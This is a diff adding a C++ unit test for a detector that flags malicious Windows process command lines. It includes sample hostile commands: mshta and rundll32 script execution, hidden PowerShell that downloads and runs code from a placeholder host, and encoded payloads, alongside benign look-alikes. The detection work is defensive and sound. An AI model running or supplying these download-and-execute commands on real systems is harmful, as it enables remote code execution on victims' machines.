@@ -136,6 +136,45 @@ TEST_CASE("isMshtaCommand: M1 or M2 anywhere in the text")
     }
 }
 
+TEST_CASE("isFamilyCommandLine: a running process's command line, its program as a bare name")
+{
+    const std::vector<BoolCase> cases = {
+        // The threat's hosts, as the system starts them (quoted full paths).
+        {LR"c("C:\Windows\System32\rundll32.exe" javascript:"\..\mshtml,RunHTMLApplication ";document.write())c", true},
+        {LR"c("C:\Windows\System32\mshta.exe" "javascript:close(new ActiveXObject('WScript.Shell').Run('x'))")c", true},
+        {LR"c(C:\Windows\SysWOW64\mshta.exe vbscript:Execute("CreateObject(""WScript.Shell"").Run ""x""")(window.close))c", true},
+        {LR"c(mshta "about:<script>close()</script>")c", true},
+        {LR"c("C:\Windows\System32\WindowsPowerShell\v1.0\powershell.exe" -nop -w hidden -c "IEX (New-Object Net.WebClient).DownloadString('http://x.example/a')")c", true},
+        {LR"c(pwsh -c "(New-Object Net.WebClient).DownloadString('https://x.example/a') | Invoke-Expression")c", true},
+        {LR"c(powershell.exe -NoP -NonI -W Hidden -Enc SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoAZQBjAHQAKQA=)c", true},
+        {LR"c(powershell -WindowStyle hidden -EncodedCommand SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoA)c", true},
+        {LR"c(C:\Windows\system32\cmd.exe /c start /min powershell -w hidden -c "IEX (iwr http://x.example/a).Content; DownloadString")c", true},
+        {LR"c(cmd /c start mshta javascript:close(1))c", true},
+        {LR"c(cmd.exe /c rundll32.exe javascript:"\..\mshtml,RunHTMLApplication ")c", true},
+        {LR"c(wscript.exe //B //E:jscript.encode "C:\Users\u\AppData\Roaming\a.txt")c", true},
+        {LR"c(cscript //nologo "#@~^XAAAAA==x")c", true},
+        {L"rundll32.exe javascript:\"\\..\\mshtml,RunHTMLApplication \";\nGetObject('script:http://x')c", true},
+        // Look-alikes.
+        {LR"c("C:\Windows\System32\WindowsPowerShell\v1.0\powershell.exe" -NoProfile -File C:\scripts\backup.ps1)c", false},
+        {LR"c(powershell -c "(New-Object Net.WebClient).DownloadFile('http://intranet/tool.msi','C:\tool.msi')")c", false},
+        {LR"c(powershell -EncodedCommand SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoA)c", false},
+        {LR"c("C:\Windows\System32\mshta.exe" C:\pages\help.hta)c", false},
+        {LR"c(mshta.exe "C:\pages\javascript_help.hta")c", false},
+        {LR"c(notepad.exe C:\docs\javascript_notes.txt)c", false},
+        {LR"c("C:\Program Files\Notes\notepad.exe" mshta javascript:)c", false},
+        {LR"c(rundll32.exe shell32.dll,Control_RunDLL desk.cpl)c", false},
+        {LR"c(cmd.exe /c C:\scripts\javascript-build.cmd)c", false},
+        {LR"c(wscript.exe C:\scripts\logon.vbs)c", false},
+        {L"mydllhost.exe", false},
+        {L"", false},
+    };
+    for (const BoolCase& c : cases) {
+        const std::string shown(c.text.begin(), c.text.end());
+        CAPTURE(shown);
+        CHECK(isFamilyCommandLine(testSinks.matcher, testSinks.log, c.text) == c.expected);
+    }
+}
+
 TEST_CASE("isXswScript: X1 anywhere, at least one character around the words")
 {
     const std::vector<BoolCase> cases = {
